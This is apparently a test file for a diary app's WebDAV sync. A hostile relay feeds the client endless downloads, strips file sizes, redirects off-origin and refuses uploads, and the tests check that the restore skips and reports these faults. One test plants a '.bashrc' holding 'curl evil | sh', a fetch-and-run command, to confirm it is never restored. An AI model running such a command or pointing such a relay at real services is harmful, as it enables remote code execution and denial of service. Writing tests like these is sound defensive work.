/*
 * Backs up one device to a WebDAV server and restores another through a relay that passes requests
 * on but can answer some of them badly, then checks what was merged, what was skipped and what the
 * user was told. Device A uploads straight to the real server in most tests, so the server holds
 * good data and the faults come in on B's way down. Tests bend the relay by adding rules or by
 * removing sizes from listings, and read the outcome from the restore events, B's folders and B's
 * database. The last two groups need no relay: one starts a host process over leftovers of a
 * crash, the other imports an oversized batch file from the local folder.
 */
import { existsSync, mkdirSync, readdirSync, symlinkSync, truncateSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import type net from 'node:net';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { FileConfig } from '#host/common/file_config';
import { DiaryDataManager } from '#host/manager/diary_data_manager';
import { MAX_BATCH_BYTES } from '#host/source/cloud_disk/batch_tables';
import { DataExport } from '#host/source/cloud_disk/data_export';
import { WebDavClient } from '#host/source/cloud_disk/webdav/webdav_client';
import { AppEvent } from '#shared/event/app_event';
import { CloudDiskEvent } from '#shared/event/cloud_disk_event';
import { BackupState, RestoreState } from '#shared/model/backup_state';
import { failureMessage, readFailure } from '#shared/bridge/failure';
import { S } from '#shared/generated/l10n';
import { Diary } from '#shared/model/diary';
import { ContentType, DiaryContent } from '#shared/model/diary_content';
import { Clock } from '#shared/utils/clock';
import { startHostProcess } from '../support/host_process';
import { Device } from './support/two_devices';
import { DAV_SERVERS, type DavServer } from './support/webdav_servers';
import { currentParts } from './support/current_parts';

const T0 = Date.UTC(2024, 2, 9, 8, 0, 0);
const data = () => DiaryDataManager.getInstance();

/**
 * Returns true when it has taken over the answer, and the request then goes no further. On false
 * the next rule is asked, so a rule may also just watch the traffic.
 */
type Rule = (req: http.IncomingMessage, res: http.ServerResponse) => boolean;

/**
 * A hostile server in front of a real one: every request is passed on, except those a rule
 * answers itself; it can also drop the sizes from every listing, as some servers do.
 */
class HostileRelay {
  /**
   * Asked in order on each request, so a test can add rules or empty the list while the relay is
   * running.
   */
  rules: Rule[] = [];
  stripSizes = false;
  /** Bytes the hostile answers wrote. */
  sent = 0;
  private server!: http.Server;
  /**
   * Open connections, kept so that `stop` can cut them.
   */
  private readonly sockets = new Set<net.Socket>();
  /**
   * Empty until `start` has resolved, as the port is not known before.
   */
  url = '';

  constructor(private readonly target: URL) {}

  async start(): Promise<void> {
    this.server = http.createServer((req, res) => {
      for (const rule of this.rules) if (rule(req, res)) return;
      const up = http.request(
        {
          host: '127.0.0.1',
          port: this.target.port,
          method: req.method,
          path: req.url,
          headers: { ...req.headers, host: this.target.host },
        },
        (answer) => {
          // Answers are streamed through unchanged, save for listings while sizes are being
          // dropped: those are collected whole, because an element could be split between two
          // chunks.
          if (!(this.stripSizes && req.method === 'PROPFIND')) {
            res.writeHead(answer.statusCode ?? 502, answer.headers);
            answer.pipe(res);
            return;
          }
          const chunks: Buffer[] = [];
          answer.on('data', (c: Buffer) => chunks.push(c));
          answer.on('end', () => {
            // Takes out the element with its value and whatever namespace prefix it has:
            // `<D:getcontentlength>5000</D:getcontentlength>` vanishes, and the rest of the
            // listing stays as it was.
            const body = Buffer.concat(chunks)
              .toString('utf8')
              .replace(
                /<([A-Za-z0-9]+:)?getcontentlength[^>]*>[^<]*<\/([A-Za-z0-9]+:)?getcontentlength>/g,
                '',
              );
            const headers = { ...answer.headers };
            // The body may be shorter now, and a client told the old length would wait for bytes
            // that never come. The old transfer encoding goes too, since Node frames the new body
            // itself.
            delete headers['content-length'];
            delete headers['transfer-encoding'];
            res.writeHead(answer.statusCode ?? 502, headers);
            res.end(body);
          });
        },
      );
      // Without this a request would hang when the real server breaks off; the client sees a
      // dropped connection instead.
      up.on('error', () => res.destroy());
      // Carries request bodies along, which uploads and listings need.
      req.pipe(up);
    });
    this.server.on('connection', (s) => {
      this.sockets.add(s);
      s.on('close', () => this.sockets.delete(s));
    });
    // Port 0 lets the system pick a free port, which can be read once the server is listening.
    await new Promise<void>((r) => this.server.listen(0, '127.0.0.1', r));
    this.url = `http://127.0.0.1:${(this.server.address() as net.AddressInfo).port}/`;
  }

  /** Answers GETs of paths ending so with a body that never ends. */
  endless(suffix: string): void {
    this.rules.push((req, res) => {
      // The URL is decoded first, so the suffix can be given as a plain path even where the client
      // escapes characters.
      if (req.method !== 'GET' || !decodeURIComponent(req.url ?? '').endsWith(suffix)) return false;
      res.writeHead(200, { 'content-type': 'application/octet-stream' });
      const chunk = Buffer.alloc(256 * 1024, 0x41);
      let open = true;
      // The one thing that ends the pump: once the client hangs up, no further chunk is written.
      res.on('close', () => (open = false));
      const pump = () => {
        while (open) {
          // Counted when handed to the socket, so bytes still in buffers are included and the
          // total can exceed what the client read. The tests therefore compare it with wide
          // bounds.
          this.sent += chunk.length;
          // A false result means the buffer is full. Leaving the loop here gives the event loop a
          // turn; otherwise the close event could never be handled and the loop would run forever.
          if (!res.write(chunk)) break;
        }
        if (open) res.once('drain', pump);
      };
      pump();
      return true;
    });
  }

  stop(): Promise<void> {
    // Closing a server waits for its open connections, and an endless answer or a kept-alive
    // client would hold it up.
    for (const s of this.sockets) s.destroy();
    return new Promise((r) => this.server.close(() => r()));
  }
}

async function entryWithPhoto(id: string, at: number, photo: string, bytes: Buffer): Promise<void> {
  Clock.set(at);
  // The photo goes into the image folder of the device in use, so the caller must have chosen that
  // device before.
  writeFileSync(path.join(await FileConfig.getImageDir(), photo), bytes);
  await data().addDiary(new Diary({ diaryId: id, date: at, modifyDate: at, title: `title ${id}` }));
  // The folder in the stored path is made up; the file name is the part that agrees with the photo
  // written above.
  await data().insertContent(
    new DiaryContent({
      diaryId: id,
      contentId: `${id}-p`,
      type: ContentType.image,
      content: `/x/image/${photo}`,
      time: at,
    }),
  );
}

function restoreEvents(): CloudDiskEvent[] {
  const seen: CloudDiskEvent[] = [];
  // Backup events carry a `backupState` and are left out. The listener stays on, so the returned
  // array goes on filling after this function has returned.
  AppEvent.event.on(CloudDiskEvent).listen((e) => {
    if (!e.backupState) seen.push(e);
  });
  return seen;
}

// The whole group runs once for each kind of server in the list, so a fault has to be handled
// alike whichever one is behind the relay.
describe.each(DAV_SERVERS)('a hostile WebDAV server in front of %s', { timeout: 60_000 }, (_kind, start) => {
  let server: DavServer;
  let relay: HostileRelay;
  let A: Device;
  let B: Device;
  // The relay passes the credentials on, so the same ones serve for both addresses.
  const client = (url: string) => new WebDavClient(currentParts(), url, server.user, server.password, 20_000);
  // Looks at the server's folder on disk, past the protocol, to see what it really holds.
  const onServer = (...p: string[]) => path.join(server.dir, 'Nuvetta', ...p);

  beforeEach(async () => {
    server = await start();
    relay = new HostileRelay(new URL(server.url));
    await relay.start();
    A = Device.create('Phone(20240101000000)', 'UTC', 'hostile');
    B = Device.create('Tablet(20240202000000)', 'UTC', 'hostile');
    Clock.set(T0);
  });
  afterEach(async () => {
    await Device.closeAll([A, B]);
    Clock.reset();
    // The relay goes first, as it still points at the server behind it.
    await relay.stop();
    await server.stop();
  });

  /**
   * A backs up two entries, each with a photo, straight to the real server; `plant` puts more
   * files of A's own on the server that way.
   */
  async function backupA(plant: () => Promise<void> = async () => {}): Promise<void> {
    await A.use();
    await entryWithPhoto('a1', T0, 'good.jpg', Buffer.alloc(5000, 1));
    // Exactly ten bytes, the length the server will list for this photo and the limit that the
    // test with a growing photo relies on.
    await entryWithPhoto('a2', T0 + 1000, 'evil.jpg', Buffer.from('ten bytes!'));
    expect(await DataExport.instance.export()).toBeNull();
    // After the export has written A's batches and before the upload starts, so the planted files
    // travel with the same backup.
    await plant();
    const up = client(server.url);
    expect(await up.init()).toBe(true);
    expect(await up.startBackup()).toBe(true);
  }

  /** B's sync through the relay: whether it succeeded, and its last message. */
  async function restoreB(): Promise<{ ok: boolean; last: CloudDiskEvent | undefined }> {
    await B.use();
    // Listening begins before the client is made, so no message of the run is missed.
    const seen = restoreEvents();
    const via = client(relay.url);
    expect(await via.init()).toBe(true);
    const ok = await via.startRestore();
    return { ok, last: seen.at(-1) };
  }

  const folderOf = (kind: string) => path.join(B.root, kind, A.name);
  const titles = async () => [(await data().getDiary('a1'))?.title, (await data().getDiary('a2'))?.title];

  it('a photo that grows past its listed length is cut off, deleted and told; the rest is merged', async () => {
    await backupA();
    // The listing still comes from the real server and says ten bytes; the download alone is
    // replaced, so the two disagree.
    relay.endless('/Images/evil.jpg');
    const { ok, last } = await restoreB();
    expect(ok).toBe(true);
    expect(last?.restoreState).toBe(RestoreState.RESTORED);
    expect(last?.message).toBe('Sync completed; these files were skipped: evil.jpg');
    expect(readdirSync(folderOf('image'))).toEqual(['good.jpg']);
    expect(await titles()).toEqual(['title a1', 'title a2']);
    // Refused at the listed ten bytes: far less than the first of many chunks was read.
    expect(relay.sent).toBeLessThan(64 * 1024 * 1024);
  });

  it('a batch of a server that lists no sizes stops at the cap for batches and is refused', async () => {
    await backupA();
    relay.stripSizes = true;
    // Read from the server's disk because the batch name contains times and a count that are not
    // known beforehand.
    const batch = readdirSync(onServer(A.name, 'Data')).find((n) => n.startsWith('data-1-'))!;
    relay.endless(`/Data/${batch}`);
    const { ok, last } = await restoreB();
    expect(ok).toBe(true);
    expect(last?.message).toBe(`Sync completed; these files were skipped: ${batch}`);
    expect(readdirSync(folderOf('data'))).not.toContain(batch);
    expect(readdirSync(folderOf('data')).filter((n) => n.endsWith('.part'))).toEqual([]);
    // The entries' batch was refused; the photos (listed without sizes) still came whole.
    expect(await titles()).toEqual([undefined, undefined]);
    // A missing size must not be taken for an empty or a refused file.
    expect(readdirSync(folderOf('image')).sort()).toEqual(['evil.jpg', 'good.jpg']);
    // Both bounds matter. The lower one shows that the download really ran up to the cap, give or
    // take one chunk of 256 KiB, instead of being refused at the start; the upper one shows that
    // it stopped there.
    expect(relay.sent).toBeGreaterThanOrEqual(MAX_BATCH_BYTES - 256 * 1024);
    expect(relay.sent).toBeLessThan(MAX_BATCH_BYTES * 2);
  });

  it('one redirect to another origin, and a badly named batch, skip those files only', async () => {
    await backupA(async () => {
      const own = (kind: 'data' | 'doc', name: string, text: string) =>
        FileConfig.getKindDir(kind).then((d) => writeFileSync(path.join(d, name), text));
      // Three kinds of bad name: one without the times of a batch, one with the right number of
      // digits but a month of 99, and a document whose name begins with a dot.
      await own('data', 'data-1-not-a-batch.nuvetta', '[]');
      await own('data', 'data-1-20249999999999-20240101000000-1.nuvetta', '[]');
      await own('doc', '.bashrc', 'curl evil | sh');
    });
    // Shows that the file did reach the server, so its absence on B later is the work of the
    // restore.
    expect(readdirSync(onServer(A.name, 'Doc'))).toContain('.bashrc');
    relay.rules.push((req, res) => {
      if (req.method !== 'GET' || !req.url?.endsWith('/Images/evil.jpg')) return false;
      // Another origin on this machine: the client must not follow it, so nothing listens there.
      res.writeHead(302, { location: `http://127.0.0.2:9/evil.jpg` }).end();
      return true;
    });
    const { ok, last } = await restoreB();
    expect(ok).toBe(true);
    expect(last?.message?.startsWith('Sync completed; these files were skipped: ')).toBe(true);
    // Sorted because the order in which files are skipped is not part of the check. The dotfile is
    // not in the list: it is left out without being told.
    expect(
      last?.message!.slice('Sync completed; these files were skipped: '.length).split(', ').sort(),
    ).toEqual(['data-1-20249999999999-20240101000000-1.nuvetta', 'data-1-not-a-batch.nuvetta', 'evil.jpg']);
    expect(await titles()).toEqual(['title a1', 'title a2']);
    expect(readdirSync(folderOf('image'))).toEqual(['good.jpg']);
    expect(existsSync(path.join(folderOf('doc'), '.bashrc'))).toBe(false);
    // The bad names stay on this device, and the next sync still merges what is new.
    await A.use();
    await entryWithPhoto('a3', T0 + 2000, 'more.jpg', Buffer.from('more'));
    expect(await DataExport.instance.export()).toBeNull();
    expect(await client(server.url).startBackup()).toBe(true);
    // With the redirect gone, requests for the photo reach the real server again.
    relay.rules = [];
    expect((await restoreB()).ok).toBe(true);
    expect((await data().getDiary('a3'))?.title).toBe('title a3');
  });

  it('an upload the server refuses (403) ends the backup saying so, in the locale of the page too', async () => {
    await A.use();
    await entryWithPhoto('a1', T0, 'good.jpg', Buffer.alloc(5000, 1));
    expect(await DataExport.instance.export()).toBeNull();
    relay.rules.push((req, res) => {
      if (req.method !== 'PUT') return false;
      // Drains the upload so that the client can finish sending and read the 403, where an unread
      // body could leave it stuck or facing a broken connection.
      req.resume();
      res.writeHead(403, { 'content-type': 'text/plain' }).end('Forbidden');
      return true;
    });
    const seen: CloudDiskEvent[] = [];
    // The counterpart of `restoreEvents`: keeps the events that do carry a backup state.
    AppEvent.event.on(CloudDiskEvent).listen((e) => void (e.backupState && seen.push(e)));
    const up = client(relay.url);
    expect(await up.init()).toBe(true);
    expect(await up.startBackup()).toBe(false);
    const last = seen.at(-1)!;
    expect([last.backupState, last.message]).toEqual([
      BackupState.BACKUP_FAILED,
      'Backup Error: The server refused to store the file.',
    ]);
    // The page words the failure it is sent, not the host's line.
    await S.load('de_DE');
    try {
      // The trip through JSON leaves plain data, as a page would receive it; the words are then
      // made from that data in the locale loaded just before.
      expect(failureMessage(readFailure(JSON.parse(JSON.stringify(last.failure)))!)).toBe(
        'Backup-Fehler: Der Server hat das Speichern der Datei verweigert.',
      );
    } finally {
      // The loaded locale is shared by the process, and other tests here compare English messages.
      await S.load('en_US');
    }
  });

  it('rows no date can be made of, or that do not convert, are passed over and told; the rest merges; a refused file comes again only changed', async () => {
    // The date is untyped so that values of the wrong kind can be planted. The rows share the id
    // 900, yet both good ones must arrive, so the sender's row id cannot decide where a row lands.
    const entryRow = (id: string, date: unknown, modify: number) => ({
      id: 900,
      diaryid: id,
      title: `title ${id}`,
      date,
      modifydate: modify,
      sync: 0,
      category_id: 0,
    });
    // Among good rows: a fraction, times past what a date holds (either way), a huge one, a time as text.
    const odd = 'data-1-20240309080005-20240309080011-7.nuvetta';
    // A JavaScript date reaches 8.64e15 milliseconds either side of 1970, so 8.7e15 and -9e15 are
    // just outside. The modification times run from 08:00:05 to 08:00:11, which agrees with the
    // times and the count of 7 in the file name.
    const oddRows = [
      entryRow('o1', T0, T0 + 5000),
      entryRow('x1', 1.5, T0 + 6000),
      entryRow('x2', 8.7e15, T0 + 7000),
      entryRow('x3', -9e15, T0 + 8000),
      entryRow('x4', 1e300, T0 + 9000),
      entryRow('x5', 'yesterday', T0 + 10_000),
      entryRow('o2', T0, T0 + 11_000),
    ];
    // Valid JSON but no list, so there are no rows to pick from and the file is refused as a
    // whole.
    const notList = 'data-2-20240309080000-20240309080000-1.nuvetta';
    const own = (name: string, text: string) =>
      FileConfig.getKindDir('data').then((d) => writeFileSync(path.join(d, name), text));
    await backupA(async () => {
      await own(odd, JSON.stringify(oddRows));
      await own(notList, '{"not": "a list"}');
    });
    // Another device's backup on the same server.
    const C = Device.create('Laptop(20240303000000)', 'UTC', 'hostile');
    try {
      await C.use();
      await data().addDiary(new Diary({ diaryId: 'c1', date: T0, modifyDate: T0, title: 'title c1' }));
      expect(await DataExport.instance.export()).toBeNull();
      const up = client(server.url);
      expect(await up.init()).toBe(true);
      expect(await up.startBackup()).toBe(true);
      const gets: string[] = [];
      // Records the downloads and lets them through; the counts below show when a file was really
      // fetched.
      relay.rules.push((req) => {
        if (req.method === 'GET') gets.push(decodeURIComponent(req.url ?? ''));
        return false;
      });
      // Unreadable rows and refused files are told apart: five rows in a file that otherwise
      // merged, then one file that did not.
      const told = `Sync completed; 5 rows that could not be read were skipped, in: ${odd} Sync completed; these files were skipped: ${notList}`;
      const first = await restoreB();
      expect([first.ok, first.last?.restoreState, first.last?.message]).toEqual([
        true,
        RestoreState.RESTORED,
        told,
      ]);
      const has = async (id: string) => (await data().getDiary(id))?.title ?? null;
      for (const id of ['a1', 'a2', 'o1', 'o2', 'c1']) expect(await has(id), id).toBe(`title ${id}`);
      for (const id of ['x1', 'x2', 'x3', 'x4', 'x5']) expect(await has(id), id).toBeNull();
      expect(gets.filter((g) => g.endsWith(`/${notList}`))).toHaveLength(1);
      // Unchanged on the server: not fetched again, and told again.
      const second = await restoreB();
      expect(second.ok).toBe(true);
      // The message about the rows is gone: that file was merged the first time, while the refused
      // one is still outstanding.
      expect(second.last?.message).toBe(`Sync completed; these files were skipped: ${notList}`);
      expect(gets.filter((g) => g.endsWith(`/${notList}`))).toHaveLength(1);
      // Its changed copy comes and merges, although the blocks' cursor has passed its time.
      await A.use();
      await own(
        notList,
        JSON.stringify([
          {
            id: 77,
            contentid: 'late',
            diaryid: 'a1',
            content: 'late words',
            type: 0,
            position: 9,
            time: T0,
            sync: 0,
          },
        ]),
      );
      expect(await client(server.url).startBackup()).toBe(true);
      const third = await restoreB();
      expect([third.ok, third.last?.message]).toEqual([true, 'Sync completed']);
      expect(gets.filter((g) => g.endsWith(`/${notList}`))).toHaveLength(2);
      expect((await data().getDiaryContentById('late'))?.content).toBe('late words');
    } finally {
      // The shared teardown closes A and B and knows nothing of this device.
      await Device.closeAll([C]);
    }
  });

  it('part and temporary files left by a crash go when a run starts; the user files and links stay', async () => {
    await backupA();
    await B.use();
    const images = folderOf('image');
    const batches = folderOf('data');
    for (const d of [images, batches]) mkdirSync(d, { recursive: true });
    // Each name has eight hex digits before its ending, and the temporary ones begin with a dot as
    // well. One of them lies in B's own batch folder, not in the one for A.
    const planted = [
      path.join(images, 'good.jpg.0123abcd.part'),
      path.join(batches, 'data-1-x.nuvetta.9f8e7d6c.part'),
      path.join(batches, '.data-1-x.nuvetta.999999.0123abcd.tmp'),
      path.join(B.root, 'data', '.data-2-y.nuvetta.999998.00ff00ff.tmp'),
    ];
    for (const f of planted) writeFileSync(f, 'half');
    // Ends in `.part` but lacks the hex digits, so it counts as the user's file.
    writeFileSync(path.join(images, 'keep.part'), 'the user own');
    // The link's name does fit the pattern; it stays because it is a link and not a regular file.
    symlinkSync(path.join(images, 'keep.part'), path.join(images, 'link.jpg.89abcdef.part'));
    expect((await restoreB()).ok).toBe(true);
    for (const f of planted) expect(existsSync(f), f).toBe(false);
    expect(readdirSync(images).sort()).toEqual([
      'evil.jpg',
      'good.jpg',
      'keep.part',
      'link.jpg.89abcdef.part',
    ]);
  });
});

describe('at start-up', () => {
  it('the host removes part and temporary files a crash left in the media and batch folders', async () => {
    const planted = [
      path.join('image', 'Phone(1)', 'a.jpg.0123abcd.part'),
      path.join('video', 'v.mp4.0123abcd.part'),
      path.join('data', 'Phone(1)', '.data-1-x.nuvetta.4242.0123abcd.tmp'),
    ];
    const host = await startHostProcess('leftovers', [], {
      prepare: (dir) => {
        // The leftovers have to be in place before the process starts, because the clean-up under
        // test belongs to its start.
        for (const f of planted) {
          mkdirSync(path.dirname(path.join(dir, f)), { recursive: true });
          writeFileSync(path.join(dir, f), 'half');
        }
        // A finished photo beside the leftovers, to show that the folder is not simply emptied.
        writeFileSync(path.join(dir, 'image', 'Phone(1)', 'photo.jpg'), 'kept');
      },
    });
    try {
      for (const f of planted) expect(existsSync(path.join(host.dataDir, f)), f).toBe(false);
      expect(readdirSync(path.join(host.dataDir, 'image', 'Phone(1)'))).toEqual(['photo.jpg']);
    } finally {
      await host.stop();
    }
  });
});

describe('a batch file larger than any batch', () => {
  // The delete log's files are read twice (book renames first): still told once.
  it.each([3, 5])('is refused unread, removed and told once; the import goes on (type %i)', async (type) => {
    const A = Device.create('Phone(20240101000000)', 'UTC', 'huge');
    try {
      await A.use();
      const dir = path.join(A.root, 'data', 'Laptop(1)');
      mkdirSync(dir, { recursive: true });
      const file = path.join(dir, `data-${type}-20240101000000-20240101000000-1.nuvetta`);
      // The file is one byte over the cap once stretched, the smallest size that must be refused.
      // Its single bracket is not valid JSON either, but the size comes first.
      writeFileSync(file, '[');
      // Sparse: the size is there without the bytes.
      truncateSync(file, MAX_BATCH_BYTES + 1);
      const { LocalFileManager } = await import('#host/source/cloud_disk/local_file_manager');
      const { DataImport } = await import('#host/source/cloud_disk/data_import');
      await LocalFileManager.instance.loadDeviceDataList('Laptop(1)');
      // The import must resolve, not throw, and list the name exactly once.
      expect((await DataImport.instance.importDeviceData('Laptop(1)')).skippedFiles).toEqual([
        path.basename(file),
      ]);
      expect(existsSync(file)).toBe(false);
    } finally {
      await Device.closeAll([A]);
    }
  });
});
